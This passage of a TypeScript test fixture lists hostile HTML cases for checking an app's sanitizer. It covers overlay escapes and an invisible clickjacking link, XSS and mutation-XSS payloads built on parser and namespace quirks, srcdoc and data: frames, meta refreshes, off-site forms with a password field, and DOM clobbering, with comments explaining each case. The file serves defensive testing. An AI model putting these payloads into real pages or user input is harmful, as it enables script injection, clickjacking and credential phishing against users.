add('escape', 'fixed inside a transformed wrapper', () => `<div style="transform:translateX(-70vw)"><div style="position:fixed;inset:0;background:#c00">x</div></div>`);
// At an opacity of 0.01 the link is practically invisible in a screenshot, yet it takes every
// click on the area it covers. Asking which element lies at a point reveals it.
add('escape', 'fixed clickjacking link', () => `<a href="https://www.example.test/" style="position:fixed;inset:0;z-index:2147483647;opacity:0.01;display:block">x</a>`);
add('escape', 'fixed picture of the app logo', () => `<img src="img/logo.jpg" style="${cover}">`);
add('escape', 'clip-path and filter on a fixed layer', () => `<div style="${cover};clip-path:none;filter:drop-shadow(0 0 100vw red)">x</div>`);
// An open popover goes to the browser's top layer, above any z-index and outside its ancestors'
// clipping. It stays hidden until the button, tied to it by the id pop, is pressed.
add('escape', 'popover element', () => `<div popover="manual" id="pop" style="${cover}">x</div><button popovertarget="pop">open</button>`);
// The open attribute shows the dialog without making it modal, so it does not enter the top layer
// and the pane can still contain it.
add('escape', 'dialog open', () => `<dialog open style="${cover}">x</dialog>`);
add('escape', 'position fixed in svg foreignObject', () => `<svg width="10" height="10"><foreignObject width="10" height="10"><div style="${cover}">x</div></foreignObject></svg>`);
add('escape', 'position fixed on a table cell', () => `<table><tr><td style="${cover}">x</td></tr></table>`);
// These properties act on the element that carries them. They cannot lift a containment that an
// ancestor sets, which is what this case puts to the test.
add('escape', 'contain and content-visibility games', () => `<div style="contain:none;content-visibility:visible;${cover}">x</div>`);
// The reset comes first and the shared style after it, so the later declarations win and the box
// is still fixed.
add('escape', 'all: unset on a fixed layer', () => `<div style="all:unset;${cover}">x</div>`);
add('escape', 'marquee far outside', () => `<marquee style="position:absolute;left:-100vw;width:300vw;background:#c00">x</marquee>`);

// --- Comments, conditional comments and odd markup ------------------------
add('markup', 'IE downlevel-hidden conditional comment', (x) => `<!--[if gte IE 4]><SCRIPT>${x};</SCRIPT><![endif]-->`);
add('markup', 'downlevel-revealed conditional comment', (x) => `<![if true]><img src=x onerror="${x}"><![endif]>`);
// A comment ends at the first closing mark, even one that looks quoted, because quotes mean
// nothing inside it. The second picture is therefore live, and the slashes behind __pwned(209)
// hide the leftover quote from JavaScript.
add('markup', 'comment that ends inside an attribute', (x) => `<!--<img src="--><img src=x onerror=${x}//">`);
add('markup', 'comment closed with --!>', (x) => `<!-- --!><img src=x onerror="${x}">`);
// Outside SVG and MathML this opening counts as a malformed comment and ends at the first closing
// bracket, so the picture after it is real. A filter that takes it for character data would skip
// over it.
add('markup', 'CDATA in HTML', (x) => `<![CDATA[><img src=x onerror="${x}">]]>`);
add('markup', 'processing instruction', (x) => `<?xml version="1.0"?><img src=x onerror="${x}">`);
add('markup', 'XML data island', (x) => `<XML ID="xss"><I><B><IMG SRC="javas<!-- -->cript:${x}"></B></I></XML><SPAN DATASRC="#xss" DATAFLD="B" DATAFORMATAS="HTML"></SPAN>`);
add('markup', 'HTML+TIME set', (x) => `<?xml:namespace prefix="t" ns="urn:schemas-microsoft-com:time"><?import namespace="t" implementation="#default#time2"><t:set attributeName="innerHTML" to="XSS<SCRIPT DEFER>${x}</SCRIPT>">`);
add('markup', 'UTF-7 declared by meta', () => `<META HTTP-EQUIV="CONTENT-TYPE" CONTENT="text/html; charset=UTF-7">+ADw-SCRIPT+AD4-alert(1)+ADw-/SCRIPT+AD4-`);
// Dropping the top bit turns BC into 3C, BE into 3E and A2 into 22, the codes of the two angle
// brackets and the double quote. Read as Unicode they are harmless signs, so the case depends on
// how the bytes are decoded.
add('markup', 'US-ASCII high bit', () => `\u00bcscript\u00bealert(\u00a2XSS\u00a2)\u00bc/script\u00be`);
// Compatibility normalisation (NFKC) maps these wide brackets to the ordinary ones. The text is
// inert unless such a step runs after the check.
add('markup', 'fullwidth brackets', (x) => `\uff1cscript\uff1e${x}\uff1c/script\uff1e`);
// The first src runs to the next double quote and takes in the start of the second tag, so a
// standard parser builds one picture with a useless address and no handler. A line-by-line reading
// sees two pictures.
add('markup', 'unclosed attribute quote swallowing', (x) => `<img src="x onerror=${x}><img src=x onerror="${x}">`);
add('markup', 'nested quotes in title', (x) => `<p title='"><img src=x onerror=${x}>'>x</p>`);
add('markup', 'nested quotes with grave accent', (x) => `<p title="\`'"><img src=x onerror=${x}>">x</p>`);
add('markup', 'attribute without value before handler', (x) => `<img src x onerror="${x}">`);
// The first of two equal attributes wins, so the parser keeps the empty onerror and the real
// picture. A filter that keeps the last one would turn the case into a live handler.
add('markup', 'duplicate attributes', (x) => `<img src="img/logo.jpg" onerror="" onerror="${x}" src=x>`);
add('markup', 'tag split over lines', (x) => `<img\nsrc=x\nonerror\n=\n"${x}"\n>`);
add('markup', 'escaping javascript escapes', (x) => `\\";${x};//<b>x</b>`);
// A walk that calls itself for each child goes 600 levels down before it meets the picture, so
// giving up early, or failing on the depth, shows here.
add('markup', 'deeply nested markup', (x) => `${'<div>'.repeat(600)}<img src=x onerror="${x}">${'</div>'.repeat(600)}`);
// A picture is not allowed directly inside a table, so the parser moves it in front of the table.
// The tree to be checked differs from the order in the source.
add('markup', 'table foster parenting', (x) => `<table><img src=x onerror="${x}"><tr><td>x</td></tr></table>`);
add('markup', 'select with markup inside', (x) => `<select><option><img src=x onerror="${x}"></option></select>`);
add('markup', 'frameset in a body', (x) => `<frameset onload="${x}"></frameset>`);
add('markup', 'head elements in a body', (x) => `<head><title>x</title><script>${x}</script></head>`);
add('markup', 'cookie set by meta', () => `<META HTTP-EQUIV="Set-Cookie" Content="USERID=<SCRIPT>alert(1)</SCRIPT>">`);

// --- Mutation XSS: raw-text and namespace nesting -------------------------
add('mxss', 'noscript title closing tag', (x) => `<noscript><p title="</noscript><img src=x onerror=${x}>"></noscript>`);
// With scripting on, noscript holds raw text and ends at the first closing tag, which frees the
// picture. With scripting off, as in a document made by DOMParser, that tag is just text inside
// the style. Checking in one mode and showing in the other changes the meaning.
add('mxss', 'noscript with style', (x) => `<noscript><style></noscript><img src=x onerror="${x}"></style></noscript>`);
// A template keeps its children in a separate content fragment, which an ordinary walk or selector
// query does not enter. The nested case below needs the search to repeat inside each one.
add('mxss', 'template with img', (x) => `<template><img src=x onerror="${x}"></template>`);
add('mxss', 'template with script', (x) => `<template><script>${x}</script></template>`);
add('mxss', 'nested templates', (x) => `<template><template><img src=x onerror="${x}"></template></template>`);
// Markup set through innerHTML leaves this as a plain template, while the page parser turns it
// into a shadow root whose content is shown. Neither form is reached by a query on the outer tree.
add('mxss', 'template shadowrootmode', (x) => `<div><template shadowrootmode="open"><img src=x onerror="${x}"></template></div>`);
add('mxss', 'style raw text', (x) => `<style><img src=x onerror="${x}"></style>`);
// In SVG the content of a style is markup, so the closing tag is a harmless part of an id. In HTML
// it is raw text, and the same characters end the style and set the picture free; writing the tree
// out and parsing it again can cross from one reading to the other.
add('mxss', 'style inside svg with a closing tag in an attribute', (x) => `<svg></p><style><a id="</style><img src=1 onerror=${x}>">`);
add('mxss', 'svg style turned HTML', (x) => `<svg><p><style><img src=x onerror="${x}"></style></p></svg>`);
// The references keep the dangerous part inside a title as plain text during the first parse. The
// table, which moves misplaced content, and mglyph, whose namespace depends on its parent, serve
// to make a second parse build a different tree.
add('mxss', 'math mtext table mglyph style comment', (x) => `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${x}&gt;">`);
add('mxss', 'form in math nesting', (x) => `<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=${x} src>">`);
add('mxss', 'math mi mglyph svg mtext textarea', (x) => `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${x} src=1>">`);
add('mxss', 'svg foreignObject p style iframe', (x) => `<svg><foreignobject><p><style><p title="</style><iframe onload&#x3d;${x}<!--"></style>`);
add('mxss', 'math style', (x) => `<math><style><img src=x onerror="${x}"></style></math>`);
add('mxss', 'svg title raw text', (x) => `<svg><title><img src=x onerror="${x}"></title></svg>`);
// With this encoding the parser treats the content as HTML although it stands inside MathML, so
// the picture is a normal HTML element with a working handler.
add('mxss', 'math annotation-xml encoding html', (x) => `<math><annotation-xml encoding="text/html"><img src=x onerror="${x}"></annotation-xml></math>`);
add('mxss', 'math mtext mglyph svg', (x) => `<math><mtext><mglyph><svg><mtext><img src=x onerror="${x}"></mtext></svg></mglyph></mtext></math>`);
add('mxss', 'textarea raw text', (x) => `<textarea><img src=x onerror="${x}"></textarea>`);
// Inside a textarea the parser knows no attributes, so the closing tag in the title really ends it
// and the picture follows as live markup. The later cases that close xmp, noembed, noframes and
// iframe in an attribute turn on the same rule.
add('mxss', 'textarea closing in attribute', (x) => `<textarea><p title="</textarea><img src=x onerror=${x}>"></textarea>`);
add('mxss', 'title raw text', (x) => `<title><img src=x onerror="${x}"></title>`);
add('mxss', 'xmp', (x) => `<xmp><img src=x onerror="${x}"></xmp>`);
add('mxss', 'xmp closing in attribute', (x) => `<xmp><p title="</xmp><img src=x onerror=${x}>"></xmp>`);
// Nothing closes this element: all that follows it is text, including whatever the page adds
// behind the fragment in the same parse.
add('mxss', 'plaintext', (x) => `<plaintext><img src=x onerror="${x}">`);
add('mxss', 'noembed', (x) => `<noembed><img title="</noembed><img src=x onerror=${x}>"></noembed>`);
add('mxss', 'noframes', (x) => `<noframes><img title="</noframes><img src=x onerror=${x}>"></noframes>`);
add('mxss', 'iframe raw text', (x) => `<iframe><img title="</iframe><img src=x onerror=${x}>"></iframe>`);
add('mxss', 'select template style', (x) => `<select><template><style><img src=x onerror="${x}"></style></template></select>`);
add('mxss', 'table in svg desc', (x) => `<svg><desc><table><img src=x onerror="${x}"></table></desc></svg>`);
add('mxss', 'backtick attribute in old engines', (x) => `<img src="x\` \`<script>${x}</script>\`">`);
// A closing p is not allowed in SVG and makes the parser leave it, so the picture that looks
// nested in the drawing is an ordinary HTML one.
add('mxss', 'namespace switch by a closing p', (x) => `<svg></p><img src=x onerror="${x}">`);
add('mxss', 'math closing by a closing tag of another namespace', (x) => `<math></math><svg></math><img src=x onerror="${x}"></svg>`);

// --- Frames with content of their own ------------------------------------
add('frame', 'iframe srcdoc script', (x) => `<iframe srcdoc="&lt;script&gt;${parentCall(x)}&lt;/script&gt;"></iframe>`);
add('frame', 'iframe srcdoc img onerror', (x) => `<iframe srcdoc="<img src=x onerror=${parentCall(x)}>"></iframe>`);
// The references are decoded once for the attribute, and the result is then parsed as a document
// of its own. A check that treats srcdoc as plain text never meets the script element.
add('frame', 'iframe srcdoc entity-encoded', (x) => `<iframe srcdoc="${dec(`<script>${parentCall(x)}</script>`)}"></iframe>`);
add('frame', 'iframe srcdoc covering the screen', () => `<iframe srcdoc="<p>x</p>" style="${cover}"></iframe>`);
add('frame', 'portal', () => `<portal src="https://www.example.test/"></portal>`);
add('frame', 'object html', (x) => `<object data="data:text/html;base64,${b64(`<script>parent.${x}</script>`)}"></object>`);
add('frame', 'applet', () => `<applet code="x.class"></applet>`);

// --- Page-wide takeovers: base, meta, forms ------------------------------
add('page', 'base href javascript', (x) => `<BASE HREF="javascript:${x};//"><a href="x">ver</a>`);
// A base element changes how relative addresses resolve in the whole document: the picture would
// be asked for at the other host, and so would any relative address the app uses later. Hosts
// ending in .test are reserved for tests.
add('page', 'base href elsewhere', () => `<base href="https://www.example.test/"><img src="img/logo.jpg">`);
add('page', 'base target', () => `<base target="_top"><a href="https://www.example.test/">ver</a>`);
add('page', 'meta refresh javascript', (x) => `<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:${x};">`);
add('page', 'meta refresh data', (x) => `<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html;base64,${b64(`<script>opener.${x}</script>`)}">`);
// A reader that stops at the first address sees a harmless http one. What counts is whether the
// refresh element remains at all, since a refresh also works from the body.
add('page', 'meta refresh with extra address', (x) => `<META HTTP-EQUIV="refresh" CONTENT="0; URL=http://;URL=javascript:${x};">`);
add('page', 'meta refresh elsewhere', () => `<meta http-equiv="refresh" content="0;url=https://www.example.test/">`);
// A further policy can only narrow what is permitted, and one given by a meta element outside the
// head is ignored, so this cannot loosen the page's rules. The element still has no business in a
// report.
add('page', 'meta content security policy', () => `<meta http-equiv="Content-Security-Policy" content="default-src *; script-src * 'unsafe-inline'">`);
add('page', 'meta viewport zoom', () => `<meta name="viewport" content="width=200, user-scalable=yes">`);
add('page', 'form posting elsewhere', () => `<form action="https://www.example.test/" method="post"><input name="q" value="1"><button>Enviar</button></form>`);
add('page', 'form with a password field', () => `<form action="https://www.example.test/"><input type="password" name="p" placeholder="Código"><input type="submit"></form>`);
add('page', 'formless submit button', () => `<button type="submit" form="f">x</button>`);
add('page', 'a target top', () => `<a href="https://www.example.test/" target="_top">ver</a>`);
add('page', 'a download', () => `<a href="https://www.example.test/x.exe" download>ver</a>`);
// The app opens its announcement screen when the address's hash becomes #anuncio, so a plain link
// inside a report can drive the app's own navigation without any script.
add('page', 'a navigating to a fragment of the app', () => `<a href="#anuncio">ver</a>`);
add('page', 'title element', () => `<title>Otro título</title>`);

// --- DOM clobbering through id and name ----------------------------------
add('clobber', 'id of the data pane', () => `<div id="datos">x</div>`);
// When an id occurs twice, getElementById returns the first in document order. Whether the app
// still finds its own button would then depend on where the pane stands in the page.
add('clobber', 'id of the back button', () => `<button id="backBoton">x</button><a id="backBoton">x</a>`);
add('clobber', 'id of a layer', () => `<img id="anuncio" src="img/logo.jpg"><img id="menu" src="img/logo.jpg">`);
add('clobber', 'id of the code field', () => `<input id="campoCodigo">`);
// Elements with an id become readable as properties of the window, but a property defined on the
// window itself comes first. The hook is defined that way, so this link cannot take its place.
add('clobber', 'id of the payload hook', () => `<a id="__pwned" href="https://www.example.test/">x</a>`);
// A named picture, form, embed, frame or object becomes a property of the document and hides even
// built-in methods, so document.getElementById would be an element and calling it would throw.
add('clobber', 'name getElementById', () => `<img name="getElementById" src="img/logo.jpg">`);
add('clobber', 'name querySelector', () => `<img name="querySelector" src="img/logo.jpg">`);
add('clobber', 'name createElement', () => `<img name="createElement" src="img/logo.jpg">`);
add('clobber', 'name body', () => `<form name="body"></form><img name="body" src="img/logo.jpg">`);
add('clobber', 'name cookie', () => `<img name="cookie" src="img/logo.jpg">`);
add('clobber', 'name documentElement', () => `<img name="documentElement" src="img/logo.jpg">`);
add('clobber', 'embed name defaultView', () => `<embed name="defaultView">`);
add('clobber', 'iframe name top', () => `<iframe name="top"></iframe>`);
add('clobber', 'a id location', () => `<a id="location" href="https://www.example.test/">x</a>`);
// A form exposes its fields by name before its own properties, so form.attributes is the first
// input and a loop over it finds no attributes to remove. Reading through the prototype's getters
// avoids that.
add('clobber', 'form inputs clobbering attributes', () => `<form><input name="attributes"><input name="nodeName"><input name="removeChild"></form>`);
// Two elements with one id give a collection under window.settings, and its serverUrl member is
// the anchor of that name. Used as text, an anchor yields its address, so code that reads a
// missing setting would receive this one.
add('clobber', 'two anchors forming a collection', () => `<a id="settings"></a><a id="settings" name="serverUrl" href="https://www.example.test/">x</a>`);
add('clobber', 'object name', () => `<object name="localStorage"></object>`);
// References are decoded in values but not in attribute names, so no id arises in a standard
// parser. It would if the text were decoded once as a whole before parsing.
add('clobber', 'id through entity-encoded attribute name', () => `<div &#105;d="datos">x</div>`);
add('clobber', 'svg element with id', () => `<svg><a id="backBoton"></a></svg>`);
add('clobber', 'form attribute pointing at a form', () => `<input form="x" name="y"><form id="x"></form>`);

/**
 * The same array under a readonly type, complete by the time an importer sees it because the add
 * calls run during loading. The type guards at compile time and freezes nothing, so tests must
 * treat the cases as shared.
 */
export const HOSTILE_CASES: readonly HostileCase[] = cases;
